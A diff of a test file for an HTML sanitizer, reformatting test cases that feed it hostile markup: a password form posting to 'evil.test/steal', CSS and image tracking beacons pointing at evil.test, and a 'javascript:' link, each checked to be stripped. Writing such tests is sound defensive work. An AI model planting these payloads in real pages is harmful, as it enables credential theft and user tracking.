@@ -23,11 +23,19 @@ describe('sanitizeHtml', () => {
   const servers = ['http://127.0.0.1:8787'];
 
   it.each([
-    ['a form with a password field', '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form>', /<form|<input|<button/],
+    [
+      'a form with a password field',
+      '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form>',
+      /<form|<input|<button/,
+    ],
     ['a style with url(…)', '<p style="background:url(https://evil.test/t.png)">x</p>', /style|evil/],
     ['a style element', '<style>p{background:url(https://evil.test/t.png)}</style><p>x</p>', /<style|evil/],
     ['a picture from another host', '<img src="https://evil.test/pixel.png" alt="p">', /evil/],
-    ['a srcset naming another host', '<img srcset="http://127.0.0.1:8787/a.png 1x, https://evil.test/b.png 2x">', /evil/],
+    [
+      'a srcset naming another host',
+      '<img srcset="http://127.0.0.1:8787/a.png 1x, https://evil.test/b.png 2x">',
+      /evil/,
+    ],
     ['a javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript:/],
     ['a select with options', '<select><option>1</option></select>', /<select|<option/],
   ])('strips %s', (_n, html, gone) => {
